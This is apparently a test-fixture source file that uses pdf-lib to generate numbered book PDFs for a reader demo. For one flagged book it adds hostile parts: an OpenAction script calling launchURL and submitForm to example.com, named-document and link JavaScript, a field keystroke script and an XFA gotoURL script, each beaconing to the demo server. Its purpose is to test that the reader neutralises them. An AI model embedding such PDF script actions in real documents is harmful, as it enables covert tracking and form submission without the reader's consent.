// The books' PDFs, made with pdf-lib. Every page shows its number in big type, so a test can tell which page is on
// screen. One book's PDF is hostile: scripts, outside links and form fields, all of which the reader must leave inert.
import { PDFDocument, PDFName, PDFString, StandardFonts, rgb } from 'pdf-lib';

/** @typedef {import('./catalogue.mjs').Book} Book */
/** @typedef {[number, number]} PageSize */

/** @satisfies {Record<string, PageSize>} */
const SIZES = {
  A5: [419.53, 595.28],
  A4: [595.28, 841.89],
  letter: [612, 792],
  landscape: [841.89, 595.28],
  panorama: [2400, 800],
};

/**
 * @param {Book['layout']} layout
 * @param {number} pageNumber from 1
 * @returns {PageSize}
 */
function pageSize(layout, pageNumber) {
  if (layout !== 'mixed') return SIZES[layout];
  if (pageNumber === 3) return SIZES.panorama;
  return [SIZES.A4, SIZES.landscape, SIZES.A5][pageNumber % 3] ?? SIZES.A4;
}

/**
 * The standard fonts know only Latin-1; other letters (Hebrew titles) are dropped from the page text.
 * @param {string} text
 */
function latin1(text) {
  return text
    .replace(/[^\x20-\x7e\xa0-\xff]/g, '')
    .replace(/\s+/g, ' ')
    .trim();
}

/**
 * @param {import('pdf-lib').PDFDocument} doc
 * @param {string} baseUrl the demo server's own address, so a script that does run leaves a trace in its log
 */
function addHostileParts(doc, baseUrl) {
  const { context } = doc;
  const page = doc.getPage(0);
  /** @param {string} name */
  const beacon = (name) => `${baseUrl}/_demo/beacon/${name}`;
  /** @param {string} code */
  const script = (code) => context.obj({ Type: 'Action', S: 'JavaScript', JS: PDFString.of(code) });

  doc.catalog.set(
    PDFName.of('OpenAction'),
    context.register(
      script(
        `app.alert("open action ran"); app.launchURL("${beacon('openaction')}", true); ` +
          `this.submitForm("https://example.com/lumora-submit");`,
      ),
    ),
  );
  doc.catalog.set(
    PDFName.of('Names'),
    context.obj({
      JavaScript: context.obj({
        Names: [
          PDFString.of('startup'),
          context.register(script(`app.launchURL("${beacon('names')}");`)),
        ],
      }),
    }),
  );

  const links = [
    {
      rect: [40, 700, 300, 730],
      action: { S: 'URI', URI: PDFString.of('https://example.com/lumora-outside-link') },
    },
    { rect: [40, 660, 300, 690], action: { S: 'URI', URI: PDFString.of(beacon('link')) } },
    {
      rect: [40, 620, 300, 650],
      action: { S: 'JavaScript', JS: PDFString.of(`app.launchURL("${beacon('link-js')}");`) },
    },
  ];
  const form = doc.getForm();
  for (const { rect, action } of links) {
    page.node.addAnnot(
      context.register(
        context.obj({
          Type: 'Annot',
          Subtype: 'Link',
          Rect: rect,
          Border: [0, 0, 1],
          A: context.obj({ Type: 'Action', ...action }),
        }),
      ),
    );
  }
  for (const [index, label] of [
    'outside link',
    'link to the demo server',
    'script link',
  ].entries()) {
    page.drawText(label, { x: 46, y: 710 - index * 40, size: 14, color: rgb(0, 0, 0.6) });
  }

  const field = form.createTextField('reader.name');
  field.setText('Type here');
  field.addToPage(page, { x: 40, y: 560, width: 260, height: 30 });
  field.acroField.dict.set(
    PDFName.of('AA'),
    context.obj({ K: context.register(script(`app.launchURL("${beacon('field')}");`)) }),
  );

  // pdf-lib drops XFA data whenever it builds the field appearances, so build them now and add the XFA last.
  form.updateFieldAppearances();
  const xdp =
    '<?xml version="1.0" encoding="UTF-8"?>' +
    '<xdp:xdp xmlns:xdp="http://ns.adobe.com/xdp/">' +
    '<template xmlns="http://www.xfa.org/schema/xfa-template/3.3/"><subform name="form1" layout="tb">' +
    '<pageSet><pageArea name="Page1"><contentArea x="0.25in" y="0.25in" w="8in" h="10.5in"/>' +
    '<medium stock="a4" short="210mm" long="297mm"/></pageArea></pageSet>' +
    '<field name="name" w="3in" h="0.4in"><ui><textEdit/></ui><value><text>XFA</text></value>' +
    '<event activity="initialize"><script contentType="application/x-javascript">' +
    `xfa.host.gotoURL("${beacon('xfa')}");</script></event></field>` +
    '</subform></template>' +
    '<xfa:datasets xmlns:xfa="http://www.xfa.org/schema/xfa-data/1.0/"><xfa:data/></xfa:datasets>' +
    '</xdp:xdp>';
  form.acroForm.dict.set(PDFName.of('XFA'), context.register(context.stream(xdp)));
}

/**
 * The PDF of one book. The same book and address always give the same bytes.
 * @param {Book} book
 * @param {string} baseUrl
 * @returns {Promise<Uint8Array>}
 */
export async function bookPdf(book, baseUrl) {
  const doc = await PDFDocument.create({ updateMetadata: false });
  doc.setTitle(latin1(book.plan.clean_title) || `Book ${book.id}`);
  const font = await doc.embedFont(StandardFonts.Helvetica);
  const bold = await doc.embedFont(StandardFonts.HelveticaBold);
  const heading = latin1(book.plan.clean_title).slice(0, 60) || `Book ${book.id}`;
  for (let number = 1; number <= book.pages; number++) {
    const [width, height] = pageSize(book.layout, number);
    const page = doc.addPage([width, height]);
    const label = String(number);
    const size = Math.min(width, height) * 0.4;
    page.drawText(label, {
      x: (width - bold.widthOfTextAtSize(label, size)) / 2,
      y: (height - size * 0.7) / 2,
      size,
      font: bold,
      color: rgb(0.15, 0.15, 0.2),
    });
    page.drawText(heading, { x: 24, y: height - 36, size: 14, font, color: rgb(0.3, 0.3, 0.3) });
    page.drawText(`Page ${number} of ${book.pages}`, { x: 24, y: 24, size: 12, font });
  }
  if (book.plan.hostile) addHostileParts(doc, baseUrl);
  return doc.save({ updateFieldAppearances: false });
}
